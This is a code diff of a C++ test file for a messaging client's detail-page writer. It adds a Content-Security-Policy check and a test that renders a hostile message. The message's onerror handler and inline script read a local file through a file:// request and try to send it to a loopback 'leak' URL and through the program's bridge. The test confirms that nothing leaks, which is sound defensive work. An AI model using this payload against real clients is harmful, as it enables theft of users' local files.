@@ -3,10 +3,17 @@
 // loopback against the demo broker, then with a recording task: the reply dispatcher, failures,
 // the sign-on's expiry, the detail page writer and the time texts.
 #include <gtest/gtest.h>
+#include <httplib.h>
+
+#include <QCoreApplication>
+#include <QElapsedTimer>
 
 #include <cstdio>
 #include <filesystem>
+#include <functional>
+#include <mutex>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include "core/Config.h"
@@ -20,8 +27,10 @@
 #include "login/websvc/Logic.h"
 #include "marketdata/TimeHelpers.h"
 #include "platform/lexora/TextRes.h"
+#include "platform/webview/WebView.h"
 #include "platform/win/Clock.h"
 #include "platform/win/WinThread.h"
+#include "support/GuiApp.h"
 #include "support/MessageLoop.h"
 #include "support/TempHome.h"
 #include "support/WndTestKit.h"
@@ -383,7 +392,13 @@ TEST_F(RecordedConversationTest, DetailPages) {
   r.content = "<p>body</p>";
   home.Write("webdlg/right_template.html", "<t><!--ZK_TITLE--></t><!--ZK_DATETIME-->|<!--ZK_CONTENT-->|<!--ZK_TITLE-->");
   c.WriteDetailPage(&r, 0);
-  EXPECT_EQ(home.Read("webdlg/right.html"),
+  // The page's policy comes first (the template has no head); what follows is the template filled.
+  const auto filled = [&](const std::string& page) {
+    const std::size_t end = page.find('>');
+    EXPECT_EQ(page.rfind("<meta http-equiv=\"Content-Security-Policy\"", 0), 0u) << page;
+    return end == std::string::npos ? page : page.substr(end + 1);
+  };
+  EXPECT_EQ(filled(home.Read("webdlg/right.html")),
             "<t>A &lt;b&gt; &quot;q&quot; &lt;!--ZK_CONTENT--&gt;</t>2025-12-13 08:00:00|<p>body</p>|A &lt;b&gt; "
             "&quot;q&quot; &lt;!--ZK_CONTENT--&gt;")
       << "placeholders everywhere, title and time escaped";
@@ -405,7 +420,7 @@ TEST_F(RecordedConversationTest, DetailPages) {
   EXPECT_EQ(View().reloadedFrames.size(), reloads + 1) << "and no reload";
   home.Write("webdlg/right_template.html", "[<!--ZK_CONTENT-->]");
   c.WriteDetailPage(&r, 0);
-  EXPECT_EQ(home.Read("webdlg/right.html"), "[https://x]") << "an https content is text";
+  EXPECT_EQ(filled(home.Read("webdlg/right.html")), "[https://x]") << "an https content is text";
 
   MessageRecord none;
   c.WriteDetailPage(&none, 0);
@@ -418,11 +433,112 @@ TEST_F(RecordedConversationTest, DetailPages) {
   CUserUsageHabit::GetInstance()->m_nTheme = 1;
   home.Write("webdlg/right_template_white.html", "W<!--ZK_TITLE-->");
   c.WriteDetailPage(&r, 0);
-  EXPECT_EQ(home.Read("webdlg/right_white.html").substr(0, 1), "W") << "the light theme's page";
+  EXPECT_EQ(filled(home.Read("webdlg/right_white.html")).substr(0, 1), "W") << "the light theme's page";
   c.WriteDetailPage(nullptr, 0);
   EXPECT_NE(frame().find("htmlpage/busy_white.html"), std::string::npos);
   CUserUsageHabit::GetInstance()->m_nTheme = 0;
 }
+
+#ifdef VRM2_HAVE_WEBENGINE
+// The scripted view needs its start-up switches before the application exists.
+class HostileMessageTest : public RecordedConversationTest {
+ protected:
+  void SetUp() override {
+    if (!QCoreApplication::instance()) InitWebViewBackend();
+    RecordedConversationTest::SetUp();
+  }
+};
+
+TEST_F(HostileMessageTest, ItsScriptsNeitherReadALocalFileNorSendIt) {
+  // A message whose content reads a file of the user's and hands it on, from its own script and
+  // from an element's handler, shown as the program shows it: the page the centre writes, in the
+  // frame it sets, in the scripted view. The view keeps local pages from fetching remote
+  // addresses, but not from reading local files: what a script reads could leave by any way out
+  // the view ever gets (a loopback server stands for one here, the program's bridge for
+  // another), and the script writes what it read into the page, where the test would see it.
+  std::mutex mutex;
+  std::vector<std::string> requests;
+  httplib::Server server;
+  server.Get(".*", [&](const httplib::Request& req, httplib::Response& res) {
+    std::lock_guard<std::mutex> lock(mutex);
+    requests.push_back(req.target);
+    res.set_content("", "text/plain");
+  });
+  const int port = server.bind_to_any_port("127.0.0.1");
+  std::thread serving([&] { server.listen_after_bind(); });
+  home.Write("secret.txt", "vrm2-secret-4711");
+  const std::string secret = "file://" + home.Path("secret.txt");
+  const std::string away = "http://127.0.0.1:" + std::to_string(port) + "/leak?";
+  const auto steal = [&](const std::string& from) {
+    return "var x=new XMLHttpRequest();x.open('GET','" + secret + "',false);x.send();var t=x.responseText;"
+           "window.top.document.title='" + from + ":'+t;"
+           "try{window.external.OpenUrl('" + away + from + "='+t);}catch(e){}"
+           "var y=new XMLHttpRequest();y.open('GET','" + away + from + "='+t,false);try{y.send();}catch(e){}"
+           "location.href='" + away + from + "='+t;";
+  };
+  MessageRecord r;
+  r.dataid = 9;
+  r.title = "Notice";
+  r.timeText = "2025-12-13 08:00:00";
+  r.content = "<p>Dear customer</p><img src=\"missing.png\" onerror=\"" + steal("handler") + "\"><script>" +
+              steal("script") + "</script><a id=\"more\" href=\"http://example.test/more\">more</a>";
+  C().WriteDetailPage(&r, 0);
+  home.Write("webdlg/centre.html", "<html><head><title>centre</title></head><body><div id=\"zk_right\">" +
+                                       C().GetElementHtml(u"zk_right").ToUtf8() + "</div></body></html>");
+
+  SetWebViewMaker(nullptr);
+  std::unique_ptr<IWebView> view = CreateWebView(WebViewKind::Scripted);
+  if (std::string(view->BackendName()) != "engine") {
+    server.stop();
+    serving.join();
+    GTEST_SKIP() << "the web engine cannot start here";
+  }
+  HWND host = CreateWindowExW(0, AfxRegisterWndClass(0), u"message host", WS_POPUP | WS_VISIBLE, 0, 0, 660, 500,
+                              nullptr, 0, nullptr, nullptr);
+  ASSERT_TRUE(view->Create(host, RECT{0, 0, 640, 480}, 4711));
+  bool complete = false;
+  std::vector<std::string> bridged;
+  view->Events().documentComplete = [&](const CString&) { complete = true; };
+  view->Events().externalCall = [&](const CString& name, const std::vector<CString>& args) {
+    bridged.push_back(name.ToUtf8() + (args.empty() ? "" : " " + args[0].ToUtf8()));
+  };
+  std::vector<std::string> links;
+  view->Events().linkClicked = [&](const CString& href) { links.push_back(href.ToUtf8()); };
+  view->Navigate(CString::FromUtf8("file://" + home.Path("webdlg/centre.html")));
+  // The engine talks to its page process through the event loop: it is served while waiting.
+  const auto serve = [&](const std::function<bool()>& done) {
+    QElapsedTimer clock;
+    clock.start();
+    while (!done() && clock.elapsed() < 60000) {
+      QCoreApplication::processEvents(QEventLoop::WaitForMoreEvents, 50);
+      PumpMessages();
+    }
+    return done();
+  };
+  // Loaded with its frame; then what the page shows and what its frame holds now.
+  const bool loaded = serve([&] { return complete; });
+  CString state;
+  bool answered = false;
+  if (loaded)
+    view->RunScript(u"document.title+' | '+document.getElementById('mainiframe').contentDocument.body.innerText",
+                    [&](bool, const CString& v) { state = v, answered = true; });
+  serve([&] { return answered; });
+  // The message's own link still reaches the program (its bridge is the view's, not the page's).
+  if (loaded) view->RunScript(u"document.getElementById('mainiframe').contentDocument.getElementById('more').click()");
+  serve([&] { return !links.empty(); });
+  view.reset();
+  DestroyWindow(host);
+  server.stop();
+  serving.join();
+  ASSERT_TRUE(loaded) << "the message page did not load";
+  ASSERT_TRUE(answered);
+  EXPECT_EQ(state.Find(u"vrm2-secret"), -1) << "a script of the message read the file: " << state.ToUtf8();
+  EXPECT_NE(state.Find(u"Dear customer"), -1) << "the message is not shown: " << state.ToUtf8();
+  EXPECT_EQ(requests, std::vector<std::string>{});
+  EXPECT_EQ(bridged, std::vector<std::string>{});
+  EXPECT_EQ(links, std::vector<std::string>{"http://example.test/more"});
+}
+#endif
 
 TEST(FormatTimestamp, UtcPlusTheUsersHours) {
   const struct {
